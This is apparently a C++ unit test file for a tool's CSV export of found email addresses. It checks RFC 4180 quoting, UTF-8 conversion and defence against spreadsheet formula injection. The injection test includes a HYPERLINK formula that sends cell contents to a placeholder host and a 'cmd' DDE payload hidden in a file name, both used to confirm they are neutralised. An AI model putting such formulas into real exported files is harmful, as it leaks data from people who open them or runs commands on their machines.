// The CSV of extract --sources: RFC 4180 quoting and UTF-8 text.
#include "cli/sources_csv.h"
#include "engine/common/csv_text.h"

#include <gtest/gtest.h>

namespace orvane::cli {
namespace {

TEST(SourcesCsv, QuotesWhereNeededAndWritesUtf8) {
    const std::vector<AddressSource> sources = {
        {"ann@example.com", "a.txt", 3},
        {"jos\xE9@example.com", "mail/caf\xC3\xA9.txt", 1},     // Windows-1252 address, UTF-8 name
        {"x@example.com", "old\xE9, \"quoted\"\nname.txt", 2},  // a name that is not UTF-8
        {"\x80\x81@example.com", "archive.zip/member.txt", 12}, // euro sign; 0x81 is undefined
    };
    EXPECT_EQ(sourcesCsv(sources), "address,first_found_in,count\r\n"
                                   "ann@example.com,a.txt,3\r\n"
                                   "jos\xC3\xA9@example.com,mail/caf\xC3\xA9.txt,1\r\n"
                                   "x@example.com,\"old\xC3\xA9, \"\"quoted\"\"\nname.txt\",2\r\n"
                                   "\xE2\x82\xAC\xC2\x81@example.com,archive.zip/member.txt,12\r\n");
    EXPECT_EQ(sourcesCsv({}), "address,first_found_in,count\r\n");
}

// A spreadsheet runs a cell that begins like a formula; file names and addresses are strangers' text.
TEST(SourcesCsv, CellsThatLookLikeFormulasStayText) {
    const std::pair<std::string_view, std::string_view> cases[] = {
        {"=1+2", "'=1+2"},
        {"+1", "'+1"},
        {"-1", "'-1"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx"},
        {"\rx", "\"'\rx\""},
        {"=HYPERLINK(\"http://x.example?\"&A1,\"click\").txt",
         "\"'=HYPERLINK(\"\"http://x.example?\"\"&A1,\"\"click\"\").txt\""},
        {"a=1-2", "a=1-2"},
        {"", ""},
    };
    for (const auto& [field, written] : cases) {
        std::string row;
        appendCsvField(row, field);
        EXPECT_EQ(row, written) << field;
    }
    const std::vector<AddressSource> sources = {{"-x@example.com", "=cmd|' /C calc'!A0.txt", 1}};
    EXPECT_EQ(sourcesCsv(sources),
              "address,first_found_in,count\r\n'-x@example.com,'=cmd|' /C calc'!A0.txt,1\r\n");
}

} // namespace
} // namespace orvane::cli
